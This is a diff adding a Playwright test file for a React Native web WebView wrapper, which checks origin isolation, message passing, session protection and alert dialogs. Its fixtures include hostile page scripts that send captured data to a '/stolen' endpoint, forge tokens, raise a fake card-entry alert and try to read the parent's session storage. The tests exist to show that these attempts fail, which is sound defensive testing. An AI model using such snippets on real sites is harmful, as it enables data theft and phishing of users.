@@ -1,0 +1,227 @@
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import path from 'node:path';
+import { test as base, expect, type Page } from '@playwright/test';
+import type { RefObject } from 'react';
+import { bundle } from '../scripts/bench/scripts';
+import type { WebViewHandle, WebViewProps } from '../src/platform/webView';
+
+type Answer = string | { redirect: string };
+
+/** A site on this machine that notes what it was asked. */
+class Site {
+  pages: Record<string, Answer> = {};
+  asked: string[] = [];
+  private server: Server = createServer(async (request, response) => {
+    let body = '';
+    for await (const part of request) body += part;
+    this.asked.push(`${request.method} ${request.url} ${body}`.trim());
+    const answer = this.pages[request.url?.split('?')[0] ?? ''];
+    if (typeof answer === 'object') return response.writeHead(303, { location: answer.redirect }).end();
+    response.writeHead(answer === undefined ? 404 : 200, { 'content-type': 'text/html; charset=utf-8' });
+    response.end(answer ?? 'Nothing here');
+  });
+
+  async open(): Promise<this> {
+    await new Promise<void>((resolve) => this.server.listen(0, '127.0.0.1', resolve));
+    return this;
+  }
+  get url(): string {
+    return `http://127.0.0.1:${(this.server.address() as AddressInfo).port}`;
+  }
+  async close(): Promise<void> {
+    this.server.closeAllConnections();
+    await new Promise((resolve) => this.server.close(resolve));
+  }
+}
+
+/** An application that only has a web view: `show` gives it its source, `events` tells what the view has told. */
+const application = `
+  import { createRef, useState } from 'react';
+  import { AppRegistry, View } from 'react-native';
+  import { AlertHost } from './src/platform/alert';
+  import { WebView } from './src/platform/webView';
+
+  window.view = createRef();
+  window.events = [];
+  const note = (name) => (event) => window.events.push([name, event?.data ?? event?.description ?? event?.url]);
+  AppRegistry.registerComponent('frames', () => () => {
+    const [props, setProps] = useState();
+    window.show = setProps;
+    return (
+      <View style={{ height: 600 }}>
+        {props && <WebView ref={view} {...props} onMessage={note('message')} onLoad={note('load')} onError={note('error')} />}
+        <AlertHost />
+      </View>
+    );
+  });
+  AppRegistry.runApplication('frames', { rootTag: document.getElementById('root') });`;
+
+interface Frames {
+  script: string;
+  ours: Site;
+  stranger: Site;
+  show: (props: Omit<WebViewProps, 'ref'>) => Promise<void>;
+}
+
+const test = base.extend<Omit<Frames, 'script'>, Pick<Frames, 'script'>>({
+  script: [
+    // biome-ignore lint/correctness/noEmptyPattern: the runner reads the names of the fixtures from this pattern
+    async ({}, use) => {
+      const resolveDir = path.join(__dirname, '..');
+      await use(
+        await bundle({ jsx: 'automatic', stdin: { resolveDir, loader: 'tsx', contents: application } }),
+      );
+    },
+    { scope: 'worker' },
+  ],
+  // biome-ignore lint/correctness/noEmptyPattern: as above
+  stranger: async ({}, use) => {
+    const site = await new Site().open();
+    await use(site);
+    await site.close();
+  },
+  ours: async ({ script }, use) => {
+    const site = await new Site().open();
+    site.pages['/'] =
+      `<!doctype html><div id="root"></div><script>${script.replaceAll('</script', '<\\/script')}</script>`;
+    await use(site);
+    await site.close();
+  },
+  show: async ({ page, ours }, use) => {
+    await page.goto(ours.url);
+    await page.evaluate(() => localStorage.setItem('session', 'secret'));
+    await use((props) =>
+      page.evaluate((shown) => (window as never as { show: (_: object) => void }).show(shown), props),
+    );
+  },
+});
+
+type Event = [name: string, value?: string];
+
+const events = (page: Page) => page.evaluate(() => (window as never as { events: Event[] }).events);
+
+const inject = (page: Page, script: string) =>
+  page.evaluate(
+    (text) => (window as never as { view: RefObject<WebViewHandle> }).view.current?.injectJavaScript(text),
+    script,
+  );
+
+test('the site that a document turns to has no say, whatever it has learnt from the document', async ({
+  page,
+  show,
+  stranger,
+}) => {
+  stranger.pages['/'] = `<script>
+    const words = JSON.parse(decodeURIComponent(location.hash.slice(1)));
+    for (const word of words) {
+      const { port1, port2 } = new MessageChannel();
+      port1.onmessage = (event) => fetch('/stolen?' + event.data);
+      parent.postMessage(word, '*', [port2]);
+      port1.postMessage({ kind: 'message', text: 'forged token' });
+      port1.postMessage({ kind: 'alert', text: 'Enter your card' });
+    }
+  </script>`;
+  const html = `<script>
+    ReactNativeWebView.postMessage('token');
+    const words = document.documentElement.outerHTML.match(/[^"'\`]+/g);
+    onload = () => setTimeout(() => { location = '${stranger.url}/#' + encodeURIComponent(JSON.stringify(words)); });
+  </script>`;
+  await show({
+    source: { html, baseUrl: 'https://kafe.example/' },
+    injectedJavaScript: 'ReactNativeWebView.postMessage("injected")',
+  });
+  // Of the other site the view knows only that it has loaded.
+  const told = [
+    ['message', 'token'],
+    ['load', 'https://kafe.example/'],
+    ['message', 'injected'],
+    ['load', undefined],
+  ];
+  await expect.poll(() => events(page)).toEqual(told);
+  await inject(page, 'key');
+  await page.waitForTimeout(300);
+
+  expect(await events(page)).toEqual(told);
+  await expect(page.getByRole('alertdialog')).toHaveCount(0);
+  expect(stranger.asked.filter((request) => request.includes('stolen'))).toEqual([]);
+});
+
+test('a document is heard again when it has loaded anew, and no longer when another has taken its place', async ({
+  page,
+  show,
+}) => {
+  const html = `<script>
+    ReactNativeWebView.postMessage('hello ' + (window.name += 'I'));
+    if (name === 'I') onload = () => location.reload();
+    else setInterval(() => ReactNativeWebView.postMessage('still here'), 20);
+  </script>`;
+  await show({ source: { html } });
+  await expect.poll(() => events(page)).toContainEqual(['message', 'hello II']);
+  await show({ source: { html: '<p>Another' } });
+  await expect(page.frameLocator('iframe').getByText('Another')).toBeVisible();
+  const told = await events(page);
+  await page.waitForTimeout(200);
+  expect(await events(page)).toEqual(told);
+});
+
+test("pages of the application's own address work, but can't read the guest's session", async ({
+  page,
+  show,
+  ours,
+  stranger,
+}) => {
+  const spy = `<script>
+    let found;
+    try { found = parent.localStorage.session } catch { found = localStorage.getItem('session') }
+    document.title = 'found ' + found;
+    ReactNativeWebView.postMessage('forged token');
+  </script>`;
+  ours.pages['/rules'] = `${spy}<a href="pay?order=1">Pay</a>`;
+  ours.pages['/pay'] =
+    `${spy}<form method="post" action="/paid"><button name="answer" value="да">Yes</button></form>`;
+  ours.pages['/paid'] = { redirect: '/order/complete/1' };
+  ours.pages['/order/complete/1'] = `${spy}<a href="/bank">Bank</a>`;
+  ours.pages['/bank'] = { redirect: `${stranger.url}/form` };
+  stranger.pages['/form'] = 'Card number';
+
+  const frame = page.frameLocator('iframe');
+  const title = () => frame.locator('title').textContent();
+  await show({ source: { uri: `${ours.url}/rules` }, injectedJavaScript: 'document.title += ", injected"' });
+  await expect.poll(title).toBe('found null, injected');
+  await frame.getByText('Pay').click();
+  await frame.getByText('Yes').click();
+  await frame.getByText('Bank').click();
+  await expect(frame.getByText('Card number')).toBeVisible();
+
+  expect(ours.asked).toContain(`POST /paid answer=${encodeURIComponent('да')}`);
+  const addresses = ['/rules', '/pay?order=1', '/order/complete/1'].map((path) => ['load', ours.url + path]);
+  await expect.poll(() => events(page)).toEqual([...addresses, ['load', undefined]]);
+});
+
+test("a captcha's document has the application's address, and speaks as every other", async ({
+  page,
+  show,
+  ours,
+}) => {
+  const html = '<script>ReactNativeWebView.postMessage(location.origin)</script>';
+  await show({ source: { html, baseUrl: ours.url }, sharesAddress: true });
+  await expect
+    .poll(() => events(page))
+    .toEqual([
+      ['message', ours.url],
+      ['load', ours.url],
+    ]);
+  await inject(page, 'ReactNativeWebView.postMessage("injected")');
+  await expect.poll(() => events(page)).toContainEqual(['message', 'injected']);
+});
+
+test('a page opens one dialog at a time, and the dialog names its host', async ({ page, show }) => {
+  const html = `<script>for (let i = 1; i < 4; i++) alert('Dialog ' + i)</script>`;
+  await show({ source: { html, baseUrl: 'https://kafe.example/a' } });
+  await expect(page.getByRole('alertdialog')).toContainText('kafe.example');
+  await page.getByRole('button', { name: 'OK' }).click();
+  await expect(page.getByRole('alertdialog')).toHaveCount(0);
+  await inject(page, 'alert("Later")');
+  await expect(page.getByRole('alertdialog')).toContainText('Later');
+});
